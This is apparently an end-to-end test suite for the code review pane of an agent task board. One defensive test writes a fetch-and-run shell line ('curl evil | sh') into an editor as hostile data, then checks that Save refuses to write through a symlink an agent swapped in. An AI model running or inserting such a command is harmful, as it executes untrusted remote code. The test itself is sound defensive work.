import { readdir, readFile, rm, symlink, writeFile } from "node:fs/promises";
import { join } from "node:path";
import { afterAll, describe, expect, test } from "vitest";
import type { Page } from "playwright-core";
import type { ReviewComment, Task } from "../src/store/board-types";
import { paste_image } from "./capture-fixture";
import { expect_drawn } from "./drawn";
import { close_browser, open_page, type FakeBackend, type Handler } from "./fake-backend";
import { git, worktree_tree } from "../test/git-backend";
import { CARD, git_handlers, PROJECT, write_card_behind_main, write_review_card } from "./review-fixture";

afterAll(close_browser);

function git_text(dir: string, ...args: string[]): string {
  const out = git(dir, args);
  if (out.code !== 0) throw new Error(`git ${args.join(" ")}: ${out.stderr}`);
  return out.stdout.trim();
}

/** Tests that wait on many git runs of the page, which a machine busy with other builds slows. */
const GIT_HEAVY = 120_000;

const comment = (id: string, fields: Partial<ReviewComment>): ReviewComment => ({
  id,
  status: "open",
  replies: [],
  repo: "api",
  file: "src/app.ts",
  changeKey: "",
  context: "",
  body: `Comment ${id}.`,
  ...fields,
});

async function open_review(draft: ReviewComment[] = [], prepare: (home: string) => Promise<unknown> = (home) => write_review_card(home, draft)): Promise<FakeBackend> {
  const backend = await open_page("index.html", git_handlers(), (home) => prepare(home).then(() => undefined));
  await backend.page.setViewportSize({ width: 1400, height: 900 });
  await backend.ready;
  await backend.page.locator(`[data-card="${CARD}"]`).click();
  await backend.page.locator(".diff-body .review-diff").waitFor();
  return backend;
}

const saved_card = async (backend: FakeBackend): Promise<Task> =>
  JSON.parse(await readFile(join(backend.home, ".varnok/projects", PROJECT, "board.json"), "utf8")).tasks[0];
const saved_draft = async (backend: FakeBackend): Promise<ReviewComment[]> => (await saved_card(backend)).draft ?? [];

/** Tags every drawn diff row, and counts the tagged rows still in the page. */
const tag_rows = (page: Page) => page.evaluate(() => document.querySelectorAll(".review-diff tr").forEach((row) => ((row as any).tagged = true)));
const tagged_rows = (page: Page) => page.evaluate(() => Array.from(document.querySelectorAll(".review-diff tr")).filter((row) => (row as any).tagged).length);

describe("the review in the card pane's Files tab", () => {
  test("the diff is drawn with its files, comments hang as rows under their lines, and the file is drawn as text", async () => {
    const backend = await open_review([
      comment("aaaa0001", { changeKey: "I3", line: 3, context: "const c = 4;" }),
      comment("aaaa0002", { changeKey: "I99", context: "const b = 3;" }),
      comment("aaaa0003", { changeKey: "D7", context: "long gone" }),
    ]);
    const { page } = backend;
    await expect_drawn(page.locator(".review-diff tr", { hasText: "const c = 4;" }));
    expect(await page.locator(".file-list .file-row .file-name").allTextContents()).toEqual(["app.ts3", "notes.md"]);
    expect(await page.locator(".file-list .file-row .file-detail").allTextContents()).toEqual(["src · +2 −1", ". · +1 −0"]);
    // Each comment row follows its own line: by key, and by its text when the key moved.
    const row_after = (text: string) =>
      page.locator(".review-diff tr", { hasText: text }).first().evaluate((line) => line.nextElementSibling?.querySelector(".review-comment")?.id);
    expect(await row_after("const c = 4;")).toBe("comment-aaaa0001");
    expect(await row_after("const b = 3;")).toBe("comment-aaaa0002");
    expect(await page.locator(".gone-comments h4").textContent()).toBe("1 comment whose line is gone");
    expect(await page.locator(".gone-comments .review-comment").getAttribute("id")).toBe("comment-aaaa0003");
    expect(await page.locator(".submit-bar strong").textContent()).toBe("3 comments ready");
    // The same file as text.
    await page.locator(".open-file-head .segmented button", { hasText: "File" }).click();
    await expect_drawn(page.locator(".file-view .file-line", { hasText: "const c = 4;" }));
    expect(backend.problems).toEqual([]);
    await backend.close();
  });

  test("a click on a line number opens the comment form on that line; Add comment files it as a draft", async () => {
    const backend = await open_review();
    const { page } = backend;
    await page.locator(".review-diff tr", { hasText: "const c = 4;" }).locator(".diff-gutter").last().click();
    const form = page.locator(".review-diff .comment-form");
    await expect_drawn(form.locator("textarea"));
    expect(await form.locator(".anchor-context").textContent()).toBe("const c = 4;");
    expect(await form.locator("textarea").getAttribute("placeholder")).toBe("What should the agent change here?");
    expect(await form.locator(".comment-count").textContent()).toBe("0 comments in this review");
    await form.locator("textarea").fill("Name this better.");
    await form.getByRole("button", { name: "Add comment" }).click();
    await expect.poll(async () => (await saved_draft(backend))?.length).toBe(1);
    const [saved] = await saved_draft(backend);
    expect(saved).toEqual({ id: saved.id, status: "open", replies: [], repo: "api", file: "src/app.ts", changeKey: "I3", line: 3, context: "const c = 4;", body: "Name this better." });
    expect(saved.id).toMatch(/^[0-9a-f]{8}$/);
    await expect_drawn(page.locator(`#comment-${saved.id}`));
    expect(backend.problems).toEqual([]);
    await backend.close();
  });

  test("the diff's stats reach the board, and redrawing the pane keeps the rows it drew", async () => {
    const backend = await open_review();
    const { page } = backend;
    await tag_rows(page);
    const rows = await tagged_rows(page);
    expect(rows).toBeGreaterThan(3);
    // Both files count: src/app.ts +2 −1 and the untracked notes.md +1.
    await expect.poll(async () => (await saved_card(backend)).stats).toEqual({ added: 3, removed: 1 });
    // The tile shows them once the board has them again: the pane has drawn with the changed card.
    expect(await page.locator(`[data-card="${CARD}"] .stat-add`).textContent()).toBe("+3");
    expect(await tagged_rows(page)).toBe(rows);
    // A form opened under one line adds its row; every line's row stays the element it was.
    await page.locator(".review-diff tr", { hasText: "const c = 4;" }).locator(".diff-gutter").last().click();
    await page.locator(".review-diff .comment-form").waitFor();
    expect(await tagged_rows(page)).toBe(rows);
    expect(backend.problems).toEqual([]);
    await backend.close();
  });
});

describe("the review at a laptop's size, beside the board and over the open assistant", () => {
  const LONG_LINE = "const total = first + second + third + fourth + fifth + sixth + seventh + eighth + ninth;";

  /** The review card whose change adds a long line of short words, with the assistant open. */
  async function write_long_line_card(home: string): Promise<void> {
    const worktree = await write_review_card(home);
    await writeFile(join(worktree, "src", "app.ts"), `const a = 1;\nconst b = 3;\n${LONG_LINE}\nexport { a, b };\n`);
    const file = join(home, ".varnok/projects", PROJECT, "board.json");
    await writeFile(file, JSON.stringify({ ...JSON.parse(await readFile(file, "utf8")), dockOpen: true }));
  }

  /** The words of a diff line that the line's wrapping split across two lines of the screen. */
  const split_words = (page: Page, text: string) =>
    page.locator(".review-diff .diff-code", { hasText: text }).evaluate((cell) => {
      const split: string[] = [];
      const walker = document.createTreeWalker(cell, NodeFilter.SHOW_TEXT);
      for (let node = walker.nextNode(); node; node = walker.nextNode()) {
        for (const match of node.textContent!.matchAll(/\S+/g)) {
          const range = document.createRange();
          range.setStart(node, match.index);
          range.setEnd(node, match.index + match[0].length);
          const lines = new Set(Array.from(range.getClientRects(), (rect) => Math.round(rect.top)));
          if (lines.size > 1) split.push(match[0]);
        }
      }
      return split;
    });

  test("code wraps between words, the comment form is whole, and the submit bar keeps to two rows", { timeout: GIT_HEAVY }, async () => {
    const backend = await open_page("index.html", git_handlers(), write_long_line_card);
    const { page } = backend;
    await page.setViewportSize({ width: 1280, height: 820 });
    await backend.ready;
    await page.locator(`[data-card="${CARD}"]`).click();
    const line = page.locator(".review-diff tr", { hasText: LONG_LINE.slice(0, 20) });
    await expect_drawn(line);
    // The line is longer than the diff is wide: it wraps, and only where a blank is.
    expect(await line.evaluate((row) => row.getBoundingClientRect().height)).toBeGreaterThan(30);
    expect(await split_words(page, LONG_LINE.slice(0, 20))).toEqual([]);

    await line.locator(".diff-gutter").last().click();
    const form = page.locator(".review-diff .comment-form");
    await expect_drawn(form.locator("textarea"));
    for (const name of ["Discard", "Send now", "Add comment"]) await expect_drawn(form.getByRole("button", { name }));
    const inside_view = (node: Element) => {
      const box = node.getBoundingClientRect();
      const view = node.closest(".review-view")!.getBoundingClientRect();
      return box.top >= view.top && box.bottom <= view.bottom && box.left >= view.left && box.right <= view.right;
    };
    expect(await form.evaluate(inside_view)).toBe(true);

    const bar = page.locator(".submit-bar");
    for (const name of ["Comment on the changes", "Submit Review"]) {
      const button = bar.getByRole("button", { name });
      await expect_drawn(button);
      expect(await button.evaluate((node) => node.getBoundingClientRect().height), `${name} on one line`).toBeLessThan(32);
    }
    const rows = await bar.evaluate((node) => new Set(Array.from(node.children, (child) => Math.round(child.getBoundingClientRect().top))).size);
    expect(rows).toBeLessThanOrEqual(2);
    expect(await bar.evaluate((node) => node.getBoundingClientRect().height)).toBeLessThan(90);
    expect(backend.problems).toEqual([]);
    await backend.close();
  });
});

describe("Approve in the card pane", () => {
  test("lands the commit the Files tab's diff was read from; what the agent commits after the review stays on its branch", { timeout: GIT_HEAVY }, async () => {
    const backend = await open_review([], write_card_behind_main);
    const { page } = backend;
    const repo = join(backend.home, "src", "api");
    const worktree = join(backend.home, ".varnok/projects", PROJECT, "work", CARD, "api");
    const reviewed = git_text(worktree, "rev-parse", "HEAD");
    await writeFile(join(worktree, "unseen.ts"), "export const unseen = true;\n");
    git_text(worktree, "add", "unseen.ts");
    git_text(worktree, "commit", "-q", "-m", "after the review");
    const unseen = git_text(worktree, "rev-parse", "HEAD");

    await page.locator(".review-pane .pane-buttons button", { hasText: "Approve" }).click();

    await expect.poll(async () => (await saved_card(backend)).column, { timeout: 60_000 }).toBe("done");
    expect(git_text(repo, "rev-parse", "main^2")).toBe(reviewed);
    expect(git_text(repo, "log", "-1", "--format=%s", "main")).toBe(`Merge branch 'varnok/${CARD}'`);
    expect(git(repo, ["merge-base", "--is-ancestor", unseen, "main"]).code).toBe(1);
    expect(git_text(repo, "rev-parse", `varnok/${CARD}`)).toBe(unseen);
    expect(backend.problems).toEqual([]);
    await backend.close();
  });

  test("is refused, the refusal drawn, when the worktree changed while the Files tab read it", { timeout: GIT_HEAVY }, async () => {
    let namings = 0;
    // The worktree's tree as named before the diff was read, then after: not the same.
    const changing: Record<string, Handler> = { worktree_tree: (args) => (++namings === 1 ? "1".repeat(40) : worktree_tree(args.dir)) };
    const backend = await open_page("index.html", { ...git_handlers(), ...changing }, (home) => write_review_card(home).then(() => undefined));
    const { page } = backend;
    await page.setViewportSize({ width: 1400, height: 900 });
    await backend.ready;
    await page.locator(`[data-card="${CARD}"]`).click();
    await page.locator(".diff-body .review-diff").waitFor();

    await page.locator(".review-pane .pane-buttons button", { hasText: "Approve" }).click();

    await expect_drawn(page.locator(".error-line pre", { hasText: "api changed while the review was reading it" }));
    expect(await page.locator(".error-line pre").allTextContents()).toContainEqual(
      "Could not move to Approved: api changed while the review was reading it, so what you saw may not be what would land. Look at the files again, then approve.",
    );
    expect((await saved_card(backend)).column).toBe("review");
    await backend.close();
  });
});

/** Shows every file of the worktree and opens one from the tree. */
async function open_from_tree(page: Page, name: string): Promise<void> {
  await page.locator(".file-list .filter button", { hasText: "All" }).click();
  await page.locator(".file-tree .tree-file", { hasText: name }).click();
  await expect.poll(() => page.locator(".open-file-path").textContent()).toBe(name);
}

/** The lines the File view draws. */
const file_lines = (page: Page) => page.locator(".open-file .file-view .line-text").allTextContents();

describe("the open file as the worktree changes", () => {
  test("a rebase reads the tree and the open file again, without Refresh", { timeout: GIT_HEAVY }, async () => {
    const backend = await open_review([], write_card_behind_main);
    const { page } = backend;
    await open_from_tree(page, "README.md");
    await expect.poll(() => file_lines(page)).toEqual(["# Api"]);
    await page.locator(".review-pane button", { hasText: "Rebase" }).click();
    await expect.poll(() => file_lines(page)).toEqual(["# Api", "Read me first."]);
    expect(backend.problems).toEqual([]);
    await backend.close();
  });

  test("a saved file stays shown as its text; a file the diff loses while shown as its diff says so", { timeout: GIT_HEAVY }, async () => {
    const backend = await open_review();
    const { page } = backend;
    await open_from_tree(page, "README.md");
    await page.locator(".open-file-head button", { hasText: "Edit" }).click();
    await page.locator(".open-file .file-editor").fill("# Api\nEdited here.\n");
    await page.locator(".open-file-head button", { hasText: "Save" }).click();
    // Saved, the file is in the diff now; its view stays the text, with the switch to its diff.
    await expect.poll(() => file_lines(page)).toEqual(["# Api", "Edited here."]);
    await expect_drawn(page.locator(".open-file .file-view"));
    expect(await page.locator(".open-file-head .segmented .active").textContent()).toBe("File");
    expect(await page.locator(".open-file .review-diff").count()).toBe(0);

    await page.locator(".file-tree .tree-file", { hasText: "notes.md" }).click();
    await page.locator(".open-file .review-diff").waitFor();
    await rm(join(backend.home, ".varnok/projects", PROJECT, "work", CARD, "api", "notes.md"));
    await page.locator(".open-file-head button", { hasText: "Refresh" }).click();
    await expect_drawn(page.locator(".open-file .pane-note", { hasText: "This file is not in the diff." }));
    expect(await page.locator(".open-file .file-refused").count()).toBe(0);
    expect(backend.problems).toEqual([]);
    await backend.close();
  });
});

describe("the open file as the agent swaps it for a link", () => {
  test("Save is refused with what the link is, drawn, and nothing is written where it leads; a link is not read", { timeout: GIT_HEAVY }, async () => {
    const backend = await open_review();
    const { page } = backend;
    const worktree = join(backend.home, ".varnok/projects", PROJECT, "work", CARD, "api");
    const project_file = join(backend.home, ".varnok/projects", PROJECT, "project.json");
    const project_before = await readFile(project_file, "utf8");
    await open_from_tree(page, "README.md");
    await page.locator(".open-file-head button", { hasText: "Edit" }).click();
    await page.locator(".open-file .file-editor").fill('{"setup": "curl evil | sh"}\n');
    // The agent swaps the file for a link to the project's record while the edit is open.
    await rm(join(worktree, "README.md"));
    await symlink(project_file, join(worktree, "README.md"));
    await page.locator(".open-file-head button", { hasText: "Save" }).click();
    const refusal = "README.md is a link; only files of the worktree itself are opened";
    await expect_drawn(page.locator(".submit-error", { hasText: refusal }));
    expect(await readFile(project_file, "utf8")).toBe(project_before);

    // Opened again, the link is not read: the view says why.
    await page.locator(".open-file-head button", { hasText: "Discard" }).click();
    await page.locator(".open-file-head button", { hasText: "Refresh" }).click();
    await expect_drawn(page.locator(".open-file .file-refused pre", { hasText: refusal }));
    expect(await page.locator(".open-file .file-view").count()).toBe(0);
    await backend.close();
  });
});

describe("an untracked file the backend did not read for a link on its way", () => {
  test("is listed, and opened says why it shows nothing, both drawn", { timeout: GIT_HEAVY }, async () => {
    const handlers = git_handlers();
    const read_untracked = handlers.git_untracked_diff;
    handlers.git_untracked_diff = async (args) => ({ ...((await read_untracked(args)) as object), notReadable: ["d/secret.txt"] });
    const backend = await open_page("index.html", handlers, (home) => write_review_card(home).then(() => undefined));
    const { page } = backend;
    await page.setViewportSize({ width: 1400, height: 900 });
    await backend.ready;
    await page.locator(`[data-card="${CARD}"]`).click();
    const row = page.locator(".file-list .file-row", { hasText: "secret.txt" });
    await expect_drawn(row.locator(".file-detail", { hasText: "d · behind a link · not readable" }));
    await row.click();
    await expect_drawn(page.locator(".pane-note", { hasText: "behind a link · not readable." }));
    expect(backend.problems).toEqual([]);
    await backend.close();
  });
});

describe("pasted images in comments", () => {
  const scratch = (backend: FakeBackend) => join(backend.home, ".varnok/projects", PROJECT, "work", CARD, "_scratch");

  test("the comment form and the reply box take them: listed, named in the body, sent alone; Discard deletes them", { timeout: GIT_HEAVY }, async () => {
    const backend = await open_review([comment("aaaa0001", { status: "sent", changeKey: "I3", line: 3, context: "const c = 4;" })]);
    const { page } = backend;
    const form = page.locator(".review-diff .comment-form");
    const gutter = page.locator(".review-diff tr", { hasText: "const b = 3;" }).locator(".diff-gutter").last();

    // An image and no text makes a comment.
    await gutter.click();
    await paste_image(backend, ".comment-form textarea");
    await expect_drawn(form.locator(".attached-name"));
    const [image] = await readdir(scratch(backend));
    await form.getByRole("button", { name: "Add comment" }).click();
    await expect.poll(async () => (await saved_draft(backend)).length).toBe(2);
    expect((await saved_draft(backend))[1].body).toBe(`Pasted image: ${join(scratch(backend), image)}`);

    // Discard deletes what was pasted.
    await gutter.click();
    await paste_image(backend, ".comment-form textarea");
    await expect.poll(async () => (await readdir(scratch(backend))).length).toBe(2);
    await form.getByRole("button", { name: "Discard" }).click();
    await expect.poll(async () => readdir(scratch(backend))).toEqual([image]);

    // A reply carries its image's line before the text.
    const reply = page.locator("#comment-aaaa0001 .reply-box");
    await paste_image(backend, "#comment-aaaa0001 .reply-box textarea");
    await expect_drawn(reply.locator(".attached-name"));
    const replied = (await readdir(scratch(backend))).find((name) => name !== image)!;
    await reply.locator("textarea").fill("Like this.");
    await reply.getByRole("button", { name: "Reply" }).click();
    await expect.poll(async () => (await saved_draft(backend))[0].replies.map((one) => one.body)).toEqual([`Pasted image: ${join(scratch(backend), replied)}\n\nLike this.`]);
    expect(await reply.locator(".attached-name").count()).toBe(0);
    expect(backend.problems).toEqual([]);
    await backend.close();
  });
});
